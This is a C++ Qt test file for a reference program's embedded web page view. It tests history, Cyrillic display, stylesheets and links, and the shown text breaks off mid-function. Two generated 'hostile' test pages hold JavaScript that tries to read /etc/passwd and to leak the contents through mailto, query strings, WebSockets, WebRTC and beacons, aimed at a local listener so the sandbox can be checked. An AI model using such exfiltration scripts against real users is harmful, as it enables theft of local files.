// The page view in the main window, on a small base: pages opened from the tree and through
// links, the history and Back, the stylesheet and pictures from the working folder, Cyrillic
// text, web links, the files the view may read, a hostile page, the working folder's life
// around it, and the reader's tools: find, zoom, print, the context menu and the keyboard.

#include "app/program.h"
#include "browser/unit1.h"
#include "common/fixturebase.h"
#include "common/guitestmain.h"
#include "common/smallfs.h"
#include "common/windows.h"
#include "storage/basefilecalls.h"
#include "storage/workdir.h"
#include "widgets/messagebox.h"
#include "widgets/pageview.h"

#include <QAction>
#include <QApplication>
#include <QCheckBox>
#include <QClipboard>
#include <QDesktopServices>
#include <QElapsedTimer>
#include <QJsonArray>
#include <QJsonDocument>
#include <QMenu>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QNetworkDatagram>
#include <QPrinter>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QStatusBar>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QToolButton>
#include <QTreeWidget>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>
#include <QWebEngineUrlRequestJob>
#include <QWebEngineUrlSchemeHandler>

#include "storage/inifile.h"
#include "widgets/findbar.h"

#include <memory>
#include <sys/stat.h>
#include <unistd.h>

using namespace Fixture;

namespace {

// In milliseconds, and an upper limit only: the waits end as soon as their condition holds, so a
// large value costs time just when a test fails.
constexpr int kLoadTimeout = 30000;
// Read, write and search for the owner and nothing for anyone else, which is mode 0700 on Unix.
constexpr QFile::Permissions kOwnerOnly = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner
                                          | QFile::ReadUser | QFile::WriteUser | QFile::ExeUser;
// BODY { FONT-SIZE: 8pt } as the engine computes it.
const QString kStyledFontSize = QStringLiteral("10.6667px");
// Mixes Ё, guillemets, a dash and № with ordinary letters. Text read in the wrong code page would
// not match this string any more.
const QString kEzhText = QStringLiteral("Ёж, ёлка, «ёмкость» — №5");

// Pages of the category "Телефоны", by the short names the tests use.
struct PageFixture
{
    // Plain Latin letters, read with fromLatin1(). page() turns the name into a path, and select()
    // looks it up by its place in Pages().
    const char *name; // the file is name + ".html" unless the name has its own extension
    QString title;
    QStringList text; // template lines 30 on; empty: the page is written as raw bytes
    QByteArray raw;
};

// Declared ahead because Pages() calls it before its definition.
QStringList LongText();

QList<PageFixture> Pages()
{
    // The order is the order of the tree: makeBase() writes the category from this list, and
    // select() takes a name's index in it as the child to select. Pages that a test writes for
    // itself, such as "evil" or "nagging", are not listed and so have no title in the tree.
    return {
        {"a", QStringLiteral("Страница А"), {QStringLiteral("<a href=\"b.html\">Дальше: страница Б</a>")}, {}},
        {"b", QStringLiteral("Страница Б"),
         {QStringLiteral("<a href=\"c.html\">Дальше: страница В</a>"), QStringLiteral("<a href=\"a.html\">Снова А</a>")}, {}},
        {"c", QStringLiteral("Страница В"), {QStringLiteral("<a href=\"a.html\">К странице А</a>")}, {}},
        {"ezh", QStringLiteral("Ёж"), {kEzhText}, {}},
        // Hand-made (not an article page of the base): shown untouched, without an error.
        {"ya.htm", QStringLiteral("Я"), {}, QByteArray("\xDF")},
        {"li-ion.jpg", QStringLiteral("Картинка"), {}, QByteArray("\xFF\xD8\xFF\xE0\0\x10JFIF", 10)},
        {"web", QStringLiteral("Ссылки"),
         {QStringLiteral("<a id=\"news\" href=\"http://mobirum.example/news\">Новости</a>"),
          QStringLiteral("<a id=\"mail\" href=\"mailto:avtor@mobirum.example\">Автору</a>")}, {}},
        {"short", QStringLiteral("Короткая"), {}, cp1251(QStringLiteral("<html>\r\n<body>\r\nКоротко\r\n</body>\r\n</html>\r\n"))},
        {"long", QStringLiteral("Длинная"), LongText(), {}},
    };
}

// Sixty paragraphs, every twentieth of them about the «Аккумулятор»; the last one far down.
QStringList LongText()
{
    QStringList lines;
    // The word appears where i % 20 is 9, in paragraphs 9, 29 and 49, twice in each: once in lower
    // case, once capitalised. A search therefore finds 6 ignoring case and 3 when case counts, the
    // numbers the find bar test expects.
    for (int i = 0; i < 60; ++i) {
        lines << (i % 20 == 9 ? QStringLiteral("<p>Абзац %1: аккумулятор, потом снова Аккумулятор.</p>").arg(i)
                              : QStringLiteral("<p>Абзац %1 о телефоне.</p>").arg(i));
    }
    // The last element on the page, so reaching it means scrolling; the Back test leaves the page
    // from here.
    lines << QStringLiteral("<a id=\"toA\" href=\"a.html\">К странице А</a>");
    return lines;
}

// A page that tries everything a page must not do: read the user's files, reach the network,
// open windows and hand addresses to the system without a click. port: a local server that
// hears any request that gets out.
QByteArray HostilePage(quint16 port)
{
    // Web addresses point at the test's own listener, so a request that got out would be counted
    // there instead of vanishing.
    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(port);
    // Results go into data attributes of #out, where the test reads them afterwards. The tries
    // that navigate or open windows are spread from 100 to 600 ms, so that one does not cancel the
    // next before it was judged. "done" is set at 1500 ms, after the meta refresh due at 1 second.
    QStringList lines = {
        QStringLiteral("<html><head>"),
        QStringLiteral("<meta http-equiv=\"refresh\" content=\"1;url=%1/refresh\">").arg(web),
        QStringLiteral("</head><body>"),
        QStringLiteral("<p id=\"out\">Злая страница</p>"),
        QStringLiteral("<a id=\"web\" href=\"%1/link\">ссылка</a>").arg(web),
        QStringLiteral("<img src=\"%1/picture.png\">").arg(web),
        QStringLiteral("<link rel=\"stylesheet\" href=\"%1/style.css\">").arg(web),
        QStringLiteral("<iframe src=\"file:///etc/passwd\"></iframe>"),
        QStringLiteral("<script>"),
        QStringLiteral("const out = document.getElementById('out');"),
        QStringLiteral("const report = (key, text) => { out.dataset[key] = String(text); };"),
        QStringLiteral("fetch('file:///etc/passwd').then(r => r.text()).then(t => report('fetch', t), e => report('fetch', 'blocked'));"),
        QStringLiteral("try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
                       " report('xhr', x.responseText); } catch (e) { report('xhr', 'blocked'); }"),
        QStringLiteral("fetch('mobirum:/etc/passwd').then(r => r.text()).then(t => report('scheme', t), e => report('scheme', 'blocked'));"),
        QStringLiteral("fetch('%1/fetch').then(r => report('net', 'reached'), e => report('net', 'blocked'));").arg(web),
        QStringLiteral("report('popup', window.open('%1/popup') ? 'opened' : 'blocked');").arg(web),
        QStringLiteral("setTimeout(() => { location.href = 'mailto:evil@example.com?body=' + (out.dataset.xhr || ''); }, 100);"),
        QStringLiteral("setTimeout(() => document.getElementById('web').click(), 200);"),
        QStringLiteral("setTimeout(() => { location.href = '%1/script?' + (out.dataset.fetch || ''); }, 300);").arg(web),
        QStringLiteral("setTimeout(() => { location.href = 'ssh://evil@127.0.0.1/'; }, 400);"),
        QStringLiteral("setTimeout(() => { window.open('mailto:evil@example.com'); }, 500);"),
        QStringLiteral("setTimeout(() => { navigator.sendBeacon('%1/beacon', 'x'); new WebSocket('ws://127.0.0.1:%2/ws'); }, 600);")
            .arg(web).arg(port),
        QStringLiteral("setTimeout(() => report('done', 'yes'), 1500);"),
        QStringLiteral("</script>"),
        QStringLiteral("</body></html>"),
    };
    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

// A page that tries every way out of the machine a page has without asking the request filter
// first: peer connections with STUN and TURN servers (also from frames of its own, which get a
// fresh window), and the requests the engine makes in the background. udpPort, tcpPort: local
// listeners that hear anything that gets out. When all is tried, the page sets data-done.
QByteArray NetworkHostilePage(quint16 udpPort, quint16 tcpPort)
{
    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(tcpPort);
    // peer() settles with a word in every branch: none, gathered, made, failed or threw, so one
    // refused attempt cannot hang the rest. The 3 second timer ends the wait if gathering never
    // completes. Its first argument can be any object holding the constructor: the window, a
    // frame's window, or an object with the webkit name alone, which tests the fallback by itself.
    const QString peer = QStringLiteral(
        "const ICE = {iceServers: [{urls: 'stun:127.0.0.1:%1'},"
        " {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
        " username: 'u', credential: 'p'}]};"
        "function peer(win, name) {"
        " const Peer = win.RTCPeerConnection || win.webkitRTCPeerConnection;"
        " if (!Peer) return Promise.resolve(name + ':none');"
        " try { const pc = new Peer(ICE); pc.createDataChannel('x');"
        "  return pc.createOffer().then(o => pc.setLocalDescription(o)).then(() => new Promise(done => {"
        "   pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(name + ':gathered'); };"
        "   setTimeout(() => done(name + ':made'), 3000); }), () => name + ':failed');"
        " } catch (e) { return Promise.resolve(name + ':threw'); } }")
                             .arg(udpPort)
                             .arg(tcpPort);
    // The same attempt from inside a frame, told to the page by a message.
    const QString inFrame = QStringLiteral("<script>%1 peer(window, NAME).then(r => parent.postMessage(r, '*'));</script>")
                                .arg(peer);
    // The frame's script travels inside the page's script as a JSON string: a one-element array is
    // written compactly and its brackets cut off. "</" becomes "<\/", because a literal closing
    // script tag would end the outer script early. NAME is replaced by a quoted name for each
    // frame. "told" waits for the messages of both frames but gives up after 8 seconds, so
    // data-done is set even if the frames stay silent. Each entry of tries runs in its own try
    // block, so one that throws does not keep the others from running.
    QStringList lines = {
        QStringLiteral("<html><head>"),
        QStringLiteral("<link rel=\"prefetch\" href=\"%1/prefetch\">").arg(web),
        QStringLiteral("<link rel=\"preconnect\" href=\"%1\">").arg(web),
        QStringLiteral("<link rel=\"dns-prefetch\" href=\"%1\">").arg(web),
        QStringLiteral("<link rel=\"preload\" as=\"fetch\" href=\"%1/preload\">").arg(web),
        QStringLiteral("</head><body>"),
        QStringLiteral("<p id=\"out\">Злая страница</p>"),
        QStringLiteral("<img src=\"%1/picture.png\">").arg(web),
        QStringLiteral("<iframe name=\"sink\"></iframe>"),
        QStringLiteral("<form id=\"form\" method=\"post\" action=\"%1/form\" target=\"sink\"><input name=\"q\" value=\"x\"></form>").arg(web),
        QStringLiteral("<script>"),
        peer,
        QStringLiteral("const inFrame = %1;")
            .arg(QString::fromUtf8(QJsonDocument(QJsonArray{inFrame}).toJson(QJsonDocument::Compact))
                     .mid(1)
                     .chopped(1)
                     .replace(QStringLiteral("</"), QStringLiteral("<\\/"))),
        QStringLiteral("const frameWith = (attribute, name) => { const f = document.createElement('iframe');"
                       " f.setAttribute(attribute, attribute === 'src' ? 'data:text/html,' + encodeURIComponent(inFrame.replace('NAME', \"'\" + name + \"'\"))"
                       " : inFrame.replace('NAME', \"'\" + name + \"'\")); document.body.appendChild(f); };"),
        QStringLiteral("const told = new Promise(done => { const heard = [];"
                       " addEventListener('message', e => { heard.push(e.data); if (heard.length === 2) done(heard.join(' ')); });"
                       " setTimeout(() => done(heard.join(' ') + ' (frames silent)'), 8000); });"),
        QStringLiteral("frameWith('srcdoc', 'srcdoc'); frameWith('src', 'data');"),
        QStringLiteral("const blank = document.createElement('iframe'); document.body.appendChild(blank);"),
        QStringLiteral("const attempts = [peer(window, 'page'), peer({webkitRTCPeerConnection: window.webkitRTCPeerConnection}, 'webkit'),"
                       " peer(blank.contentWindow, 'blank'), told];"),
        QStringLiteral("const tries = ["),
        QStringLiteral(" () => navigator.sendBeacon('%1/beacon', 'x'),").arg(web),
        QStringLiteral(" () => new WebSocket('ws://127.0.0.1:%1/ws'),").arg(tcpPort),
        QStringLiteral(" () => fetch('%1/fetch', {mode: 'no-cors', keepalive: true}).catch(() => 0),").arg(web),
        QStringLiteral(" () => { const x = new XMLHttpRequest(); x.open('GET', '%1/xhr'); x.send(); },").arg(web),
        QStringLiteral(" () => new EventSource('%1/events'),").arg(web),
        QStringLiteral(" () => new Worker(URL.createObjectURL(new Blob([\"fetch('%1/worker').catch(() => 0);"
                       " new WebSocket('ws://127.0.0.1:%2/worker')\"]))),").arg(web).arg(tcpPort),
        QStringLiteral(" () => navigator.serviceWorker.register('%1/sw.js').catch(() => 0),").arg(web),
        QStringLiteral(" () => new Audio('%1/sound.mp3').play().catch(() => 0),").arg(web),
        QStringLiteral(" () => document.getElementById('form').submit(),"),
        QStringLiteral("];"),
        QStringLiteral("for (const attempt of tries) { try { attempt(); } catch (e) { } }"),
        QStringLiteral("Promise.all(attempts).then(r => { document.getElementById('out').dataset.done = r.join(' '); });"),
        QStringLiteral("</script>"),
        QStringLiteral("</body></html>"),
    };
    // Written in code page 1251 with CRLF line ends, like the base's other pages.
    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
}

// Lets the view's own handler serve each file, then tells of the address just served: a test
// acts at the moment a page has come in and is not shown yet.
class ServedHook : public QWebEngineUrlSchemeHandler
{
public:
    // The wrapped handler is borrowed, not owned: whoever installs the hook must keep that handler
    // alive and put it back afterwards.
    ServedHook(QWebEngineUrlSchemeHandler *files, std::function<void(const QUrl &)> served)
        : FFiles(files), FServed(std::move(served))
    {
    }

    void requestStarted(QWebEngineUrlRequestJob *job) override
    {
        // The address is copied before the job is handed on, so nothing is asked of the job once
        // the other handler has answered it.
        const QUrl url = job->requestUrl();
        FFiles->requestStarted(job);
        // Runs inside the engine's call for the file. A callback that navigates here does so while
        // the served page is still on its way to the screen.
        FServed(url);
    }

private:
    QWebEngineUrlSchemeHandler *FFiles;
    std::function<void(const QUrl &)> FServed;
};

// Stands in for the system's browser and mail program. QDesktopServices calls the handler by the
// slot's name, which is why this is a QObject with a public slot called open.
class UrlCatcher : public QObject
{
    Q_OBJECT

public:
    QList<QUrl> urls;

public slots:
    void open(const QUrl &url) { urls.append(url); }
};

// Runs a script and waits for its value. In the main world the script shares its globals with the
// page's own. In the application world it sees the same document but none of the page's variables
// or replaced functions, so the tests on hostile pages read their results there.
QVariant Evaluate(QWebEngineView *view, const QString &script,
                  quint32 world = QWebEngineScript::MainWorld)
{
    QVariant result;
    bool done = false;
    view->page()->runJavaScript(script, world, [&](const QVariant &value) {
        result = value;
        done = true;
    });
    // qWaitFor() keeps the event loop turning, without which the callback could not arrive. After
    // a timeout the result is an invalid QVariant; callers convert it and fail on the empty value.
    if (!QTest::qWaitFor([&] { return done; }, kLoadTimeout))
        qWarning("script did not finish: %s", qPrintable(script));
    return result;
}

} // namespace

// Every test and every data row starts from init() with its own base and runtime folder. The
// window is not made there: a test that needs other surroundings, such as a different runtime
// folder, a full disk or an extra page, arranges them first and calls makeWindow() afterwards. The
// helpers that use FWindow rely on that call.
class TestPageView : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void history_followsTheNavigationRules_data();
    void history_followsTheNavigationRules();
    void view_opensClickedTitle_followsLink_andGoesBack();
    void view_showsCyrillicRight_data();
    void view_showsCyrillicRight();
    void view_webLinks_goToTheSystemBrowser();
    void view_servesOnlyTheBaseAndTheWorkingFolder_data();
    void view_servesOnlyTheBaseAndTheWorkingFolder();
    void view_workingFolderGone_comesBackBeforeThePage_data();
    void view_workingFolderGone_comesBackBeforeThePage();
    void view_workingFolderWithCyrillicPath_pagesStillStyled();
    void view_hostilePage_readsNothingReachesNothingOpensNothing();
    void view_hostilePage_peerConnectionsAndBackgroundRequests_reachNoListener();
    void view_pageDialogs_neverShown_neverHoldTheReader_data();
    void view_pageDialogs_neverShown_neverHoldTheReader();
    void view_contextMenu_isTheProgramsOwn();
    void view_errorBoxDuringNavigation_pageStillLoads();
    void view_pageThatCannotBeWritten_showsStyledWithoutError_data();
    void view_pageThatCannotBeWritten_showsStyledWithoutError();
    void findBar_countsHighlightsAndWalksTheOccurrences();
    void keys_reachTheReaderFromAnywhereInTheWindow_data();
    void keys_reachTheReaderFromAnywhereInTheWindow();
    void back_returnsToWhereTheReaderWas();
    void pageAskedForWhileAnotherComesIn_isShown_data();
    void pageAskedForWhileAnotherComesIn_isShown();
    void zoom_keysAndWheel_rememberedAcrossARestart();
    void printAndPdf_writeTheStyledPage();
    void backButton_showsTheGlyphWithTransparentBackground();
    void close_removesTheWorkingFolder();

private:
    QString page(const QString &name) const;
    void makeBase();
    void makeWindow();
    void select(const QString &name);
    void clickTitle(const QString &name);
    void waitForLoad(QSignalSpy &spy, bool expectOk = true);
    QPoint hover(const QString &selector);
    void clickLink(const QString &selector);
    void waitForFind(const QString &count);
    QStringList historyNames() const;

    std::unique_ptr<QTemporaryDir> FRuntime;
    std::unique_ptr<QTemporaryDir> FBaseDir;
    std::unique_ptr<SmallFileSystem> FDisk; // the base on a disk of its own, for some tests
    // The value to put back in cleanup(), since the environment belongs to the whole process and
    // not to one test.
    QByteArray FSavedRuntime;
    QString FBase;
    // Messages meant for the reader land here instead of in boxes, so a test can check that there
    // were none or which page they name.
    QStringList FErrors;
    std::unique_ptr<MainWindowOn> FOn;
    // Not owned: points to the window inside FOn and is valid only while FOn holds it.
    TfMain *FWindow = nullptr;
};

void TestPageView::init()
{
    FSavedRuntime = qgetenv("XDG_RUNTIME_DIR");
    FRuntime = std::make_unique<QTemporaryDir>();
    FBaseDir = std::make_unique<QTemporaryDir>();
    QVERIFY(FRuntime->isValid() && FBaseDir->isValid());
    QFile::setPermissions(FRuntime->path(), kOwnerOnly);
    // Set before any window exists, because the window's working folder is placed according to
    // this variable.
    qputenv("XDG_RUNTIME_DIR", FRuntime->path().toLocal8Bit());
    FBase = FBaseDir->path() + QLatin1Char('/');
    FErrors.clear();
    CollectMessages(FErrors);
    makeBase();
}

void TestPageView::cleanup()
{
    // The order matters. The window goes first, while the base and the runtime folder it uses are
    // still there. The message collector is taken off after that, so messages from closing still
    // go to FErrors. The small disk, if one was mounted on the base folder, has to go before that
    // folder can be removed.
    FWindow = nullptr;
    FOn.reset();
    SetMessageSink({});
    qputenv("XDG_RUNTIME_DIR", FSavedRuntime);
    FDisk.reset();
    FBaseDir.reset();
    FRuntime.reset();
}

QString TestPageView::page(const QString &name) const
{
    // A dot in the name means it brings its own extension: "li-ion.jpg" is kept, "b" becomes
    // "b.html".
    const QString file = name.contains(QLatin1Char('.')) ? name : name + QStringLiteral(".html");
    return FBase + QStringLiteral("Articles/Tel/") + file;
}

// Writes the whole base at FBase from Pages(). It is called again by the test with the small disk,
// because the mount hides what init() has written.
void TestPageView::makeBase()
{
    QStringList category;
    for (const PageFixture &fixture : Pages()) {
        const QString name = QString::fromLatin1(fixture.name);
        // Two lines for a page: its title in brackets, then its path in Windows form, as in
        // path=Articles\Tel\ya.htm.
        category << QLatin1Char('[') + fixture.title + QLatin1Char(']')
                 << QStringLiteral("path=Articles\\Tel\\") + QFileInfo(page(name)).fileName();
        if (fixture.text.isEmpty())
            writeBytes(page(name), fixture.raw);
        else
            writeLines(page(name), templatePage(fixture.title, fixture.text));
    }
    writeLines(FBase + QStringLiteral("Category/Телефоны"), category);
    // Names the category written just above as the last one used, so the window has the test's
    // pages in its tree from the start.
    writeLines(FBase + QStringLiteral("conf.ini"), {QStringLiteral("[DB]"), QStringLiteral("last=Телефоны")});
}

void TestPageView::makeWindow()
{
    // Cleared first, as assigning to FOn destroys any earlier window. The zoom test calls this a
    // second time on the same base to play a restart.
    FWindow = nullptr;
    FOn = std::make_unique<MainWindowOn>(FBase);
    FWindow = &FOn->window;
    FWindow->show();
    // Mouse events are aimed at positions in the window, so it has to be on the screen before a
    // test goes on.
    QVERIFY(QTest::qWaitForWindowExposed(FWindow));
}

void TestPageView::select(const QString &name)
{
    QStringList names;
    for (const PageFixture &fixture : Pages())
        names << QString::fromLatin1(fixture.name);
    QTreeWidgetItem *root = Child<QTreeWidget>(*FWindow, "tree")->topLevelItem(0);
    // The index below is only meaningful if the root has one child for each fixture. The check
    // also stops a missing category from turning into a null item further on.
    QVERIFY(root && root->childCount() == names.size());
    Child<QTreeWidget>(*FWindow, "tree")->setCurrentItem(root->child(int(names.indexOf(name))));
}

void TestPageView::clickTitle(const QString &name)
{
    select(name);
    // Made before the click, so that a load ending within treeClick() is not missed.
    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    FWindow->treeClick();
    waitForLoad(loaded);
}

void TestPageView::waitForLoad(QSignalSpy &spy, bool expectOk)
{
    // The first half covers a load that ended before this call, when waiting for another signal
    // would run into the timeout. A spy used twice must be cleared in between, or the old signal
    // satisfies it at once. A failure here leaves only this helper: the test is marked as failed,
    // but its function goes on.
    QVERIFY(spy.count() > 0 || spy.wait(kLoadTimeout));
    QCOMPARE(spy.last().at(0).toBool(), expectOk);
}

// The mouse moved onto the middle of the element, scrolled into view first, as a reader's hand
// does it; the status line then shows the link's address.
QPoint TestPageView::hover(const QString &selector)
{
    // The answer is in CSS pixels from the view's top left corner, which match widget coordinates
    // at a zoom of 100 %. The selector is put between single quotes and so must not contain any.
    const QString script = QStringLiteral("(() => { const e = document.querySelector('%1'); e.scrollIntoView();"
                                          " const r = e.getBoundingClientRect();"
                                          " return [r.x + r.width / 2, r.y + r.height / 2]; })()")
                               .arg(selector);
    const QVariantList centre = Evaluate(Child<PageView>(*FWindow, "text"), script).toList();
    // Without a pair of numbers, for instance when no element matches, the point is (0, 0).
    const QPoint at = centre.size() == 2 ? QPoint(centre.at(0).toInt(), centre.at(1).toInt()) : QPoint();
    // The engine draws into an inner widget that takes the input for the view. Events sent to the
    // view itself would not reach the page, so they go to this proxy.
    QWidget *surface = Child<PageView>(*FWindow, "text")->focusProxy();
    if (!surface)
        return at;
    QMouseEvent move(QEvent::MouseMove, at, surface->mapToGlobal(at), Qt::NoButton, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(surface, &move);
    // The caller checks what the status line shows; this only gives the hover time to arrive.
    (void)QTest::qWaitFor([this] { return !Child<QStatusBar>(*FWindow, "Status")->currentMessage().isEmpty(); }, kLoadTimeout);
    return at;
}

void TestPageView::clickLink(const QString &selector)
{
    // hover() scrolls the link into view and measures it just before the click, so the position
    // still fits the page.
    const QPoint at = hover(selector);
    QWidget *surface = Child<PageView>(*FWindow, "text")->focusProxy();
    QVERIFY(surface);
    QTest::mouseClick(surface, Qt::LeftButton, {}, at);
}

void TestPageView::waitForFind(const QString &count)
{
    // The count comes from the engine some time after the search was started, hence the repeated
    // comparison. The text is "1 из 6" for the first of six matches.
    QTRY_COMPARE_WITH_TIMEOUT(Child<FindBar>(*FWindow, "findBar")->countText(), count, kLoadTimeout);
}

QStringList TestPageView::historyNames() const
{
    QStringList names;
    // The list keeps the window's order, newest page first. Only ".html" is removed, so "ya.htm"
    // and "li-ion.jpg" appear in full.
    for (const QString &address : FWindow->history())
        names << QFileInfo(address).fileName().remove(QStringLiteral(".html"));
    return names;
}

// Each step: a page name (its before-navigation report, as a link in the page gives it),
// "back" (the Back button) or "tree:NAME" (a click on that title).
void TestPageView::history_followsTheNavigationRules_data()
{
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<QStringList>("history");
    QTest::addColumn<bool>("backEnabled");
    QTest::addColumn<QStringList>("failedPages");

    // Splits at spaces, so a row can be written as words: "a b back" becomes three steps.
    auto list = [](const char *words) { return QString::fromLatin1(words).split(QLatin1Char(' '), Qt::SkipEmptyParts); };
    QTest::newRow("first page enters without enabling Back") << list("a") << list("a") << false << QStringList();
    QTest::newRow("a link to another page enables Back") << list("a b") << list("b a") << true << QStringList();
    QTest::newRow("Back returns and disables itself") << list("a b back") << list("a") << false << QStringList();
    // Going to a page that is in the list already neither adds it again nor moves it to the front:
    // after a, b, a the list is still b, a.
    QTest::newRow("a page already visited changes nothing") << list("a b a") << list("b a") << true << QStringList();
    QTest::newRow("the same page twice") << list("a a") << list("a") << false << QStringList();
    QTest::newRow("three pages, one Back") << list("a b c back") << list("b a") << true << QStringList();
    QTest::newRow("three pages, two Backs") << list("a b c back back") << list("a") << false << QStringList();
    QTest::newRow("Back with one page does nothing") << list("a back") << list("a") << false << QStringList();
    // A click in the tree drops what was visited before, so one entry remains and Back has nowhere
    // to go.
    QTest::newRow("a click on a title starts anew") << list("a b tree:c") << list("c") << false << QStringList();
    QTest::newRow("a picture and a hand-made page are recorded untouched")
        << list("a li-ion.jpg ya.htm") << list("ya.htm li-ion.jpg a") << true << QStringList();
    // "short" has five lines, too few for an article page of the base, so preparing it raises an
    // error that names it.
    QTest::newRow("a page that cannot be prepared is reported, not recorded")
        << list("a short") << list("a") << false << list("short");
    QTest::newRow("a missing page is reported, not recorded")
        << list("a b missing") << list("b a") << true << list("missing");
}

void TestPageView::history_followsTheNavigationRules()
{
    QFETCH(QStringList, steps);
    QFETCH(QStringList, history);
    QFETCH(bool, backEnabled);
    QFETCH(QStringList, failedPages);
    makeWindow();

    for (const QString &step : steps) {
        // A new spy for each step, so that the load of an earlier step cannot be taken for this
        // one's.
        QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
        if (step == QLatin1String("back")) {
            // Asked before the click, because going back shortens the history. With a single page
            // no load follows, and waiting for one would only end in the timeout.
            const bool navigates = FWindow->history().size() > 1;
            FWindow->btnBackClick();
            if (navigates)
                waitForLoad(loaded);
        } else if (step.startsWith(QLatin1String("tree:"))) {
            select(step.mid(5));
            FWindow->treeClick();
            waitForLoad(loaded);
        } else {
            // Calls the view's report directly without loading anything. That exercises the
            // preparation of the page and the rules of the history on their own, without depending
            // on the engine.
            Child<PageView>(*FWindow, "text")->beforeNavigate(page(step));
        }
    }

    QCOMPARE(historyNames(), history);
    QCOMPARE(Child<QToolButton>(*FWindow, "btnBack")->isEnabled(), backEnabled);
    // One message for each page that failed and in the same order; a message too many fails the
    // test just as a missing one does.
    QCOMPARE(FErrors.size(), failedPages.size());
    for (int i = 0; i < failedPages.size(); ++i)
        QVERIFY2(FErrors.at(i).contains(QDir::toNativeSeparators(page(failedPages.at(i)))), qPrintable(FErrors.at(i)));
}

void TestPageView::view_opensClickedTitle_followsLink_andGoesBack()
{
    makeWindow();
    select(QStringLiteral("a"));
    QSignalSpy loaded(Child<PageView>(*FWindow, "text"), &QWebEngineView::loadFinished);
    QElapsedTimer clickToPage;
    // Only measured and printed; no limit is set, so a slow machine does not fail the test.
    clickToPage.start();
    FWindow->treeClick();
    QVERIFY(loaded.wait(kLoadTimeout));
    qInfo("title click to page loaded: %lld ms", clickToPage.elapsed());
    QVERIFY(loaded.last().at(0).toBool());

    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("a")));
    QCOMPARE(historyNames(), QStringList{QStringLiteral("a")});
    QVERIFY(!Child<QToolButton>(*FWindow, "btnBack")->isEnabled());
    // 8pt at 96 pixels to 72 points is 8 * 96 / 72 = 10.6667 pixels. The value appears only if the
    // stylesheet from the working folder was really applied.
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("getComputedStyle(document.body).fontSize")).toString(),
             kStyledFontSize);
    // A picture that could not be loaded has a natural width of 0, so the real width shows that
    // the address in the page led to the file.
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
    QCOMPARE(Child<PageView>(*FWindow, "text")->title(), QStringLiteral("Мобирум"));
    // The engine speaks the program's language, in its own messages too.
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("navigator.language")).toString(), QStringLiteral("ru"));

    // The spy still holds the first load; without clearing it the next wait would be over before
    // the link was followed.
    loaded.clear();
    // A click made by script is enough for a link within the base. Links to other programs need a
    // real mouse click and are tested with clickLink().
    Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.querySelector('a').click()"));
    waitForLoad(loaded);
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("b")));
    QCOMPARE(historyNames(), (QStringList{QStringLiteral("b"), QStringLiteral("a")}));
    QVERIFY(Child<QToolButton>(*FWindow, "btnBack")->isEnabled());
    QCOMPARE(Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("getComputedStyle(document.body).fontSize")).toString(),
             kStyledFontSize);

    loaded.clear();
    Child<QToolButton>(*FWindow, "btnBack")->click();
    waitForLoad(loaded);
    QCOMPARE(Child<PageView>(*FWindow, "text")->currentLocalPath(), page(QStringLiteral("a")));
    QCOMPARE(historyNames(), QStringList{QStringLiteral("a")});
    QVERIFY(!Child<QToolButton>(*FWindow, "btnBack")->isEnabled());
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
}

// Texts the engine reads wrongly when it has to guess the code page itself.
void TestPageView::view_showsCyrillicRight_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("text");
    // True if the page must show this text and nothing else. An article also carries the
    // template's own words, so there the text is only searched for.
    QTest::addColumn<bool>("wholeText");

    QTest::newRow("article with Ё, quotes, dash and №") << QStringLiteral("ezh") << kEzhText << false;
    // A single byte gives the engine nothing to guess a code page from, so the letter comes out
    // right only if the view tells it which one to use.
    QTest::newRow("a page of one letter") << QStringLiteral("ya.htm") << QStringLiteral("Я") << true;
}

void TestPageView::view_showsCyrillicRight()
{
    QFETCH(QString, name);
    QFETCH(QString, text);
    QFETCH(bool, wholeText);
    makeWindow();
    clickTitle(name);

    const QString shown = Evaluate(Child<PageView>(*FWindow, "text"), QStringLiteral("document.body.innerText")).toString();
    if (wholeText)
        QCOMPARE(shown.trimmed(), text);
    else
        QVERIFY2(shown.contains(text), qPrintable(shown));
    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
}

// Mail links and new windows need a real click: the engine lets them through only for one.
void TestPageView::view_webLinks_goToTheSystemBrowser()
{
    // Declared before the guard, so it is still alive when the guard takes the handlers off again.
    UrlCatcher browser;
    for (const char *scheme : {"http", "https", "mailto"})
        QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), &browser, "open");
    // The handlers hold for the whole process. The guard removes them even when a failed check
    // leaves the function early; otherwise later tests would call an object that no longer exists.
    auto restore = qScopeGuard([] {
        for (const char *scheme : {"http", "https", "mailto"})
